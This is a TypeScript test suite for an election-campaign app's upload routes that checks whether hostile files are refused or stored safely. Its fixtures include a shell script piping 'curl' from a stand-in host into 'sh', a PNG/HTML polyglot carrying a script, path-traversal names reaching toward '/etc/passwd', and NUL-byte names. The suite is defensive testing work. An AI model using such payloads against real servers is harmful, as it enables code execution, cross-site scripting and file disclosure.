/*
 * Sends a table of upload routes the same set of hostile files over HTTP, once per dialect, and
 * checks each outcome in the answer, the database and the data folder. `hostileCases` turns a
 * route's entry into requests with either a refusal status or 'stored'. The loop records rows and
 * files just before each request: a refusal must leave both as they were, an acceptance must add
 * exactly one file. The tests of a dialect share one world, so files pile up and only such
 * before-and-after comparisons hold.
 */
import assert from 'node:assert/strict';
import { readdirSync } from 'node:fs';
import { join, relative } from 'node:path';
import { after, before, describe, it } from 'node:test';
import { campanaImageMaxBytes } from '../src/routes/campana/index.js';
import { chatLimits } from '../src/routes/chat/index.js';
import { e14MaxBytes } from '../src/routes/dia_d/voter.js';
import { uploadHeaders } from '../src/storage/uploads.js';
import { dialects } from './helpers/dialects.js';
import { media } from './helpers/media.js';
import type { FilePart } from './helpers/multipart.js';
import { buildWorld, snapshot, type Req, type World } from './helpers/world.js';

/**
 * What the generic test needs to know to call a route. `good` builds valid bytes, of a given
 * length when asked, so the case over the limit can be made from `maxBytes` alone.
 */
interface UploadRoute {
  name: string;
  field: string;
  maxBytes: number;
  good: (size?: number) => Buffer;
  goodName: string;
  request(w: World, files: FilePart[]): Req;
  /**
   * May be undefined: the E14 entry gives no token and names the voter by `documento` in the form.
   */
  token(w: World): string | undefined;
  /** Where the answer names the stored file: a picture's or a voice note's address by default. */
  url?: (data: Record<string, unknown>) => unknown;
}

// Every route that takes a file, with a request that its caller may make.
const uploadRoutes: UploadRoute[] = [
  {
    name: 'chat picture',
    field: 'imagen',
    maxBytes: chatLimits.imageBytes,
    good: media.png,
    goodName: 'foto.png',
    request: (_w, files) => ({ method: 'POST', url: '/api/chat/imagen', fields: { canal: 'general' }, files }),
    token: (w) => w.team.coord1.token,
  },
  {
    name: 'chat voice note',
    field: 'audio',
    maxBytes: chatLimits.audioBytes,
    good: media.m4a,
    goodName: 'nota.m4a',
    request: (_w, files) => ({ method: 'POST', url: '/api/chat/audio', fields: { canal: 'general', duracion: '4' }, files }),
    token: (w) => w.team.coord1.token,
  },
  {
    name: 'E14 photo',
    field: 'foto',
    maxBytes: e14MaxBytes,
    good: media.jpeg,
    goodName: 'e14.jpg',
    request: (w, files) => ({ method: 'POST', url: '/api/civix-app/dia-d/e14', fields: { documento: w.cedula.mine }, files }),
    token: () => undefined,
  },
  ...([['logo', 'logo'], ['foto', 'photo']] as const).map(
    ([kind, label]): UploadRoute => ({
      name: `campaign ${label}`,
      field: 'archivo',
      maxBytes: campanaImageMaxBytes,
      good: media.png,
      goodName: `${kind}.png`,
      request: (_w, files) => ({ method: 'POST', url: `/api/campana/${kind}`, files }),
      token: (w) => w.team.admin.token,
      // For the kind 'logo' this reads `logo_url`. The test's default looks only at `imagen_url`
      // and `audio_url`, so these routes need their own reader.
      url: (data) => data[`${kind}_url`],
    }),
  ),
];

// A page that is also a picture: PNG's first bytes, then HTML with a script.
const polyglot = Buffer.concat([media.png(64), Buffer.from('<html><script>alert(document.domain)</script></html>')]);
const script = Buffer.from('#!/bin/sh\ncurl http://ejemplo.invalid | sh\n');

/**
 * Bad bytes come under a good name and good bytes under a bad name, so that the content, not the
 * name, is seen to decide. `status` is the exact refusal code, or 'stored' where the file must be
 * kept.
 */
function hostileCases(route: UploadRoute): Array<{ label: string; files: FilePart[]; status: number | 'stored' }> {
  const as = (bytes: Buffer, filename: string, type?: string): FilePart => ({ field: route.field, bytes, filename, ...(type ? { type } : {}) });
  const imageOrAudioName = route.goodName;
  // In the case of twenty parts the first is a good file in the right field and the other nineteen
  // go to extra1 to extra19: a valid first part must neither save the request nor stay behind on
  // disk.
  return [
    { label: 'one byte over the limit', files: [as(route.good(route.maxBytes + 1), imageOrAudioName)], status: 413 },
    { label: 'wrong first bytes', files: [as(media.pdf(), imageOrAudioName)], status: 415 },
    { label: 'HTML under its name', files: [as(media.html(), imageOrAudioName, 'image/png')], status: 415 },
    { label: 'SVG under its name', files: [as(media.svg(), imageOrAudioName, 'image/svg+xml')], status: 415 },
    { label: 'a script under its name', files: [as(script, imageOrAudioName)], status: 415 },
    // A PNG with HTML after it is a PNG to the audio routes' eyes too: refused there, kept as a PNG on the picture ones.
    { label: 'a polyglot', files: [as(polyglot, imageOrAudioName, 'text/html')], status: route.field === 'audio' ? 415 : 'stored' },
    { label: 'path parts in the name', files: [as(route.good(), `../../../../tmp/${imageOrAudioName}`)], status: 'stored' },
    { label: 'NUL in the name', files: [as(route.good(), `x\u0000.html\u0000${imageOrAudioName}`)], status: 'stored' },
    { label: 'no file at all', files: [], status: 422 },
    {
      label: 'twenty parts',
      files: Array.from({ length: 20 }, (_, n) => ({ ...as(route.good(), `${n}-${imageOrAudioName}`), field: n === 0 ? route.field : `extra${n}` })),
      status: 413,
    },
  ];
}

/**
 * Lists files by path relative to the data folder, subfolders included, so one that lands in an
 * unexpected place still counts. Sorting lets two listings be compared with `deepEqual`; folders
 * are left out, since making one stores nothing.
 */
function storedFiles(w: World): string[] {
  return readdirSync(w.t.config.dataDir, { recursive: true, withFileTypes: true })
    .filter((entry) => entry.isFile())
    .map((entry) => relative(w.t.config.dataDir, join(entry.parentPath, entry.name)))
    .sort();
}

for (const dialect of dialects()) {
  describe(`upload routes against hostile files (${dialect.name})`, () => {
    let w: World;
    before(async () => {
      w = await buildWorld(dialect);
    });
    after(() => w.t.close());

    for (const route of uploadRoutes) {
      it(`${route.name}: refuses hostile content, ignores hostile names, serves with its fixed type`, async () => {
        // One case at a time: requests running side by side would spoil each other's
        // before-and-after comparison.
        for (const c of hostileCases(route)) {
          const beforeRows = await snapshot(w.t);
          const beforeFiles = storedFiles(w);
          const reply = await w.send(route.request(w, c.files), route.token(w));
          const label = `${route.name}, ${c.label}: ${reply.statusCode} ${reply.body.slice(0, 200)}`;
          if (c.status !== 'stored') {
            assert.equal(reply.statusCode, c.status, label);
            assert.equal(reply.json<{ success: boolean }>().success, false, label);
            // The status alone would not show a row or file written before the refusal, so both
            // are compared again.
            assert.equal(await snapshot(w.t), beforeRows, `${label}: a row was written`);
            assert.deepEqual(storedFiles(w), beforeFiles, `${label}: a file was kept`);
            continue;
          }
          assert.equal(reply.statusCode < 300, true, label);
          // The stored name is always one the server made.
          const added = storedFiles(w).filter((file) => !beforeFiles.includes(file));
          assert.equal(added.length, 1, label);
          const base = added[0]!.split('/').pop() ?? '';
          // The extension must be one of the listed media ones, so the polyglot announced as
          // text/html cannot be kept as .html. A client name such as e14.jpg fails too, its stem
          // being three characters, not 24.
          assert.match(base, /^[A-Za-z0-9_-]{24}\.(jpg|png|webp|m4a|webm|ogg|mp4)$/, label);
          assert.ok(!added[0]!.includes('..') && !added[0]!.includes('tmp/'), label);
          const data = reply.json<{ data?: Record<string, unknown> }>().data ?? {};
          const url = route.url ? route.url(data) : (data.imagen_url ?? data.audio_url);
          // An answer that gives no address skips the serving check; the checks on the stored name
          // have already run.
          if (typeof url === 'string' && url !== '') {
            const served = await w.send({ method: 'GET', url });
            assert.equal(served.statusCode, 200, label);
            assert.match(String(served.headers['content-type']), /^(image|audio)\//, label);
            assert.equal(served.headers['x-content-type-options'], uploadHeaders['X-Content-Type-Options'], label);
            assert.equal(served.headers['content-security-policy'], uploadHeaders['Content-Security-Policy'], label);
          }
        }
      });
    }

    it('never serves a name the server did not make, nor a path out of the store', async () => {
      // Slashes are percent-encoded so that they stay inside one path segment. The last name has a
      // plausible stem but an extension outside the accepted list.
      for (const name of ['..%2F..%2Fetc%2Fpasswd', '.htaccess', 'x.html', '%00.png', 'AAAAAAAAAAAAAAAAAAAAAAAA.svg']) {
        for (const store of ['chat/imagenes', 'chat/audios', 'campana']) {
          const reply = await w.send({ method: 'GET', url: `/uploads/${store}/${name}` });
          assert.ok([400, 404, 422].includes(reply.statusCode), `${store}/${name}: ${reply.statusCode}`);
          assert.equal(reply.json<{ success: boolean }>().success, false);
        }
      }
      // Reads what the route tests above left in this world, so it belongs after them. The pattern
      // is matched against the whole relative path, not just the file name.
      const files = storedFiles(w).filter((file) => /e14/.test(file));
      assert.ok(files.every((file) => !file.endsWith('.html')), join(...files));
    });
  });
}
